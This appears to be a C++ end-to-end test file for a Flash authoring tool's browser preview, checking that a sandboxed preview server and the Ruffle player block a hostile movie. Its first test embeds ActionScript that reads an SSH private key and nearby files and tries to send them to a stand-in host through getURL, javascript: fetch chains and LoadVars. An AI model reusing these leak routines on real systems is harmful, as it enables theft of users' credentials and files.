// The browser preview in a real browser: the page handed over as the desktop's browser gets it,
// the loopback server, the player's settings and the page's policy, against a movie that tries
// to read what lies beside a project in a home folder and to send it to another host; and the
// fonts the page's player draws device-font texts with.
#include "E2E.h"
#include "GeneratedProject.h"
#include "app/BrowserHandOver.h"
#include "generate/mdlSWFAuthoringCompile.h"
#include "platform/webplayer/PlayerScheme.h"
#include "platform/webplayer/PreviewServer.h"
#include "swf/clsSWFAdmin.h"
#include "swf/clsSWFTagDoAction.h"
#include "swf/mdlSWFTag.h"
#include "tests/support/DeviceFontLines.h"
#include "tests/support/FileBytes.h"
#include "tests/support/TempDir.h"

#include <QDir>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>

#include <gtest/gtest.h>

#include <map>

namespace {

// A one-frame movie of SWF 8 running `script`.
void writeMovie(const QString& path, const QString& script) {
    QByteArray actions;
    ASSERT_TRUE(mdlSWFAuthoring::CompileActionScript(actions, script, 8, true))
        << actions.toStdString();
    const std::int32_t saved = mdlSWFTag::CurrentSWFVersion;
    mdlSWFTag::CurrentSWFVersion = 8;
    clsSWFAdmin swf;
    swf.Ver(8);
    swf.SetDimension(0, 4000, 0, 3000, 0);
    swf.FrameCount(1);
    auto action = std::make_shared<clsSWFTagDoAction>();
    action->bufAction(actions);
    swf.AddTag(1, action, false);
    swf.Save(path);
    mdlSWFTag::CurrentSWFVersion = saved;
    ASSERT_TRUE(e2e::Parse(path).ok) << path.toStdString();
}

// Stands for another host: a loopback server on a port of its own that keeps whatever reaches it.
class Sink {
public:
    Sink() {
        server_.listen(QHostAddress::LocalHost);
        QObject::connect(&server_, &QTcpServer::newConnection, [this] {
            while (QTcpSocket* socket = server_.nextPendingConnection()) {
                ++connections_;
                QObject::connect(socket, &QTcpSocket::readyRead,
                                 [this, socket] { received_ += socket->readAll(); });
            }
        });
    }
    QString Address() const {
        return QStringLiteral("http://127.0.0.1:%1/").arg(server_.serverPort());
    }
    int Connections() const { return connections_; }
    const QByteArray& Received() const { return received_; }

private:
    QTcpServer server_;
    int connections_ = 0;
    QByteArray received_;
};

int statusOf(const QUrl& url) {
    QTcpSocket socket;
    socket.connectToHost(QHostAddress::LocalHost, static_cast<quint16>(url.port()));
    if (!socket.waitForConnected(10000))
        return 0;
    socket.write("GET " + url.toEncoded(QUrl::RemoveScheme | QUrl::RemoveAuthority) +
                 " HTTP/1.1\r\n\r\n");
    QByteArray received;
    while (socket.waitForReadyRead(10000))
        received += socket.readAll();
    return received.startsWith("HTTP/1.1 ") ? received.mid(9, 3).toInt() : 0;
}

// What harness/browse.mjs reports of `address` once a request's address holds `until`, with a
// picture of the page's player written to `shot` when it is given.
QJsonObject browse(const QString& address, const QString& until, const QString& shot = {}) {
    QStringList arguments{QStringLiteral(QUILLO_E2E_DIR "/harness/browse.mjs"), address, until,
                          QStringLiteral("90000")};
    if (!shot.isEmpty())
        arguments << shot;
    QProcess browser;
    browser.start(QStringLiteral("node"), arguments);
    if (!browser.waitForStarted(10000))
        return {};
    // A server of the test answers while the browser runs.
    if (!QTest::qWaitFor([&] { return browser.state() == QProcess::NotRunning; }, 150000))
        return {};
    const QByteArray output = browser.readAllStandardOutput();
    const QJsonObject answer = QJsonDocument::fromJson(output).object();
    EXPECT_FALSE(answer.isEmpty())
        << output.toStdString() << browser.readAllStandardError().toStdString();
    return answer;
}

// The preview page of `movie` (a file beside it) as the browser preview writes it: the player's
// markup in its head.
QByteArray previewPage(const QString& movie, int width, int height) {
    return (QStringLiteral("<HTML><HEAD>") + webplayer::PreviewPagePlayer(movie) +
            QStringLiteral("</HEAD><BODY><OBJECT type=\"application/x-shockwave-flash\" "
                           "data=\"%1\" WIDTH=\"%2\" HEIGHT=\"%3\"></OBJECT></BODY></HTML>")
                .arg(QFileInfo(movie).fileName())
                .arg(width)
                .arg(height))
        .toUtf8();
}

// The browser player's files beside the program, or else the installed package's.
void findPlayer() {
    const QString player = QDir(webplayer::PlayerFolder()).filePath(QStringLiteral("ruffle.js"));
    if (!QFileInfo::exists(player))
        webplayer::SetPlayerFolder(
            QStringLiteral(QUILLO_E2E_DIR "/node_modules/@ruffle-rs/ruffle"));
}

} // namespace

// Every way a movie sends data out (opening an address in the page or in a new window, a
// "javascript:" address, sending variables, loading from another host) reaches nothing beyond
// the server, whatever it read; hidden files and the project are not served at all; a movie
// still loads a text file and a movie beside it, and that movie plays.
TEST(BrowserPreview, MovieReachesNothingBeyondTheServerAndStillLoadsWhatLiesBesideIt) {
    E2E_REQUIRE_TOOLS();
    findPlayer();

    // A project saved in a home folder.
    TempDir home;
    const QString base = home.path();
    QDir().mkpath(base + QStringLiteral("/.ssh"));
    QDir().mkpath(base + QStringLiteral("/Documents/deep/er"));
    ASSERT_TRUE(WriteFileBytes(base + QStringLiteral("/.ssh/id_rsa"), "KEYSECRET"));
    ASSERT_TRUE(WriteFileBytes(base + QStringLiteral("/Documents/deep/er/2025.txt"), "DOCSECRET"));
    ASSERT_TRUE(WriteFileBytes(base + QStringLiteral("/home.jxv"), "PROJECTSECRET"));
    ASSERT_TRUE(WriteFileBytes(base + QStringLiteral("/data.txt"), "word=sibling"));
    ASSERT_TRUE(WriteFileBytes(base + QStringLiteral("/played.txt"), "done=1"));

    Sink sink;
    const QString to = sink.Address();
    // Each channel, with a constant first (the channel itself), then with what a load gave.
    writeMovie(base + QStringLiteral("/_preview.swf"), QStringLiteral(R"AS(
var sink = "%1";
var serial = 0;
function leak(name, text) {
    var tagged = name + "=" + escape(text);
    getURL(sink + "self?" + tagged);
    getURL(sink + "blank?" + tagged, "_blank");
    getURL(sink + "form?" + tagged, "_self", "POST");
    getURL("javascript:fetch('" + sink + "script?" + tagged + "')");
    var out = new LoadVars();
    out.d = text;
    out.sendAndLoad(sink + "send?" + name, new LoadVars(), "POST");
    serial++;
    _root.createEmptyMovieClip("m" + serial, serial).loadMovie(sink + "movie?" + tagged);
}
function steal(path) {
    var lv = new LoadVars();
    lv.onData = function(src) {
        leak(path, src == undefined ? "none" : src);
    };
    lv.load(path);
}
leak("ping", "ping");
steal(".ssh/id_rsa");
steal("Documents/deep/er/2025.txt");
steal("home.jxv");
getURL("javascript:fetch('.ssh/id_rsa').then(function(r){return r.text()}).then(function(t){fetch('" + sink + "chain?'+t)})");
var sibling = new LoadVars();
sibling.onData = function(src) {
    loadMovieNum("child.swf?" + escape(src), 1);
};
sibling.load("data.txt");
)AS")
                                                           .arg(to));
    writeMovie(base + QStringLiteral("/child.swf"),
               QStringLiteral("new LoadVars().load(\"played.txt?by=child\");"));
    // The page as the browser preview writes it: the player's markup in its head.
    ASSERT_TRUE(WriteFileBytes(base + QStringLiteral("/_preview.html"),
                               previewPage(base + QStringLiteral("/_preview.swf"), 200, 150)));

    webplayer::PreviewServer server;
    const QUrl page = server.Address(base + QStringLiteral("/_preview.html"));
    ASSERT_TRUE(page.isValid());
    const QString handed = mdlMain::ForwardingPage(page.toString(QUrl::FullyEncoded));
    ASSERT_FALSE(handed.isEmpty());

    const QJsonObject answer = browse(handed, QStringLiteral("played.txt"));
    ASSERT_FALSE(answer.isEmpty());
    std::map<QString, int> served; // path below the server's folder, query kept -> status
    const QString root = page.resolved(QUrl(QStringLiteral("."))).toString();
    const QString origin = page.resolved(QUrl(QStringLiteral("/"))).toString();
    for (const QJsonValue& value : answer.value(QStringLiteral("requests")).toArray()) {
        const QString url = value[QStringLiteral("url")].toString();
        if (url.startsWith(root))
            served[url.mid(root.size())] = value[QStringLiteral("status")].toInt();
    }
    const QString console =
        QJsonDocument(answer.value(QStringLiteral("console")).toArray()).toJson();
    SCOPED_TRACE(console.toStdString());
    SCOPED_TRACE(
        QJsonDocument(answer.value(QStringLiteral("requests")).toArray()).toJson().toStdString());

    EXPECT_TRUE(answer.value(QStringLiteral("ok")).toBool()) << "the sibling movie played";
    EXPECT_EQ(served[QStringLiteral("_preview.html")], 200);
    EXPECT_EQ(served[QStringLiteral("data.txt")], 200);
    EXPECT_EQ(served[QStringLiteral("child.swf?word%3Dsibling")], 200) << "the text was read";
    EXPECT_EQ(served[QStringLiteral("played.txt?by=child")], 200);
    // The movie asked for each; what is hidden and the project are not served.
    EXPECT_EQ(served[QStringLiteral(".ssh/id_rsa")], 404);
    EXPECT_EQ(served[QStringLiteral("home.jxv")], 404);
    EXPECT_EQ(served[QStringLiteral("Documents/deep/er/2025.txt")], 200);
    EXPECT_EQ(answer.value(QStringLiteral("popups")).toInt(), 0);
    // Its scripts may start a sound: the player offers to unmute it.
    EXPECT_TRUE(answer.value(QStringLiteral("unmuteOverlay")).toBool());
    EXPECT_TRUE(answer.value(QStringLiteral("url")).toString().startsWith(root))
        << "the page stays";
    EXPECT_EQ(sink.Connections(), 0) << sink.Received().toStdString();
    EXPECT_FALSE(sink.Received().contains("SECRET"));
    // Requests beyond the server (and the handed page) that the browser refused are listed
    // without a status; none may have been answered.
    for (const QJsonValue& value : answer.value(QStringLiteral("requests")).toArray()) {
        const QString url = value[QStringLiteral("url")].toString();
        if (!url.startsWith(origin) && !url.startsWith(QStringLiteral("file:"))) {
            EXPECT_EQ(value[QStringLiteral("status")].toInt(), 0) << url.toStdString();
        }
    }

    // Asked directly, the server answers for neither.
    EXPECT_EQ(statusOf(page.resolved(QUrl(QStringLiteral(".ssh/id_rsa")))), 404);
    EXPECT_EQ(statusOf(page.resolved(QUrl(QStringLiteral("home.jxv")))), 404);
    EXPECT_EQ(statusOf(page.resolved(QUrl(QStringLiteral("Documents/deep/er/2025.txt")))), 200);
    webplayer::SetPlayerFolder(QString());
}

// The page of a movie with a text in each device font, Japanese and Latin letters on each line,
// served and opened in the browser: its player draws the same letters along every line as our own
// renderer draws in the movie's frame. Its built-in device font has Latin letters only.
class BrowserPreviewFonts : public e2e::GeneratedProject {};

TEST_F(BrowserPreviewFonts, TextsInEveryDeviceFontShowTheirJapaneseLetters) {
    E2E_REQUIRE_TOOLS();
    findPlayer();
    devicefonts::AddTexts(project);
    // The frame's script asks for a file once the fonts are in and the frame is about to be
    // drawn: the browser waits for that request.
    modelproject::Action(modelproject::AddLayer(layers(), SymbolType::FrameAction), 1,
                         QStringLiteral("new LoadVars().load(\"shown.txt\");"));
    TempDir folder;
    const QString movie = folder.file(QStringLiteral("_preview.swf"));
    generation.Adopt(project);
    generation.Generate(project, movie);
    ASSERT_TRUE(e2e::Parse(movie).ok);
    const QString pagePath = folder.file(QStringLiteral("_preview.html"));
    ASSERT_TRUE(WriteFileBytes(
        pagePath, previewPage(movie, devicefonts::kStageWidth, devicefonts::kStageHeight)));

    webplayer::PreviewServer server;
    const QUrl page = server.Address(pagePath);
    ASSERT_TRUE(page.isValid());
    const QString shot = folder.file(QStringLiteral("shot.png"));
    const QJsonObject answer =
        browse(page.toString(QUrl::FullyEncoded), QStringLiteral("shown.txt"), shot);
    SCOPED_TRACE(
        QJsonDocument(answer.value(QStringLiteral("console")).toArray()).toJson().toStdString());
    EXPECT_TRUE(answer.value(QStringLiteral("ok")).toBool());
    const QImage theirs(shot);
    ASSERT_FALSE(theirs.isNull());
    const QImage ours = devicefonts::OwnPicture(movie, theirs.size());
    EXPECT_TRUE(devicefonts::InkAlike(ours, theirs.convertToFormat(QImage::Format_RGB32),
                                      QStringLiteral("browser-preview-device-fonts")));
    // The fonts came from the server.
    int fonts = 0;
    const QString root = page.resolved(QUrl(QStringLiteral("../fonts/"))).toString();
    for (const QJsonValue& value : answer.value(QStringLiteral("requests")).toArray())
        if (value[QStringLiteral("url")].toString().startsWith(root)) {
            ++fonts;
            EXPECT_EQ(value[QStringLiteral("status")].toInt(), 200);
        }
    EXPECT_GT(fonts, 0);
    webplayer::SetPlayerFolder(QString());
}

// The browser starts no sound before its user clicks, and the page's player dims the movie under
// its offer to unmute until then: a movie that plays no sound shows without it (one whose scripts
// may start a sound keeps it: MovieReachesNothingBeyondTheServerAndStillLoadsWhatLiesBesideIt).
TEST(BrowserPreview, AMovieWithoutSoundIsNotDimmedUnderTheOfferToUnmute) {
    E2E_REQUIRE_TOOLS();
    findPlayer();
    TempDir folder;
    const QString movie = folder.file(QStringLiteral("_preview.swf"));
    writeMovie(movie, QStringLiteral("stop();"));
    const QString pagePath = folder.file(QStringLiteral("_preview.html"));
    ASSERT_TRUE(WriteFileBytes(pagePath, previewPage(movie, 200, 150)));
    webplayer::PreviewServer server;
    const QUrl page = server.Address(pagePath);
    ASSERT_TRUE(page.isValid());
    const QJsonObject answer =
        browse(page.toString(QUrl::FullyEncoded), QStringLiteral("_preview.swf"));
    SCOPED_TRACE(
        QJsonDocument(answer.value(QStringLiteral("console")).toArray()).toJson().toStdString());
    EXPECT_TRUE(answer.value(QStringLiteral("ok")).toBool());
    EXPECT_FALSE(answer.value(QStringLiteral("unmuteOverlay")).toBool());
    webplayer::SetPlayerFolder(QString());
}
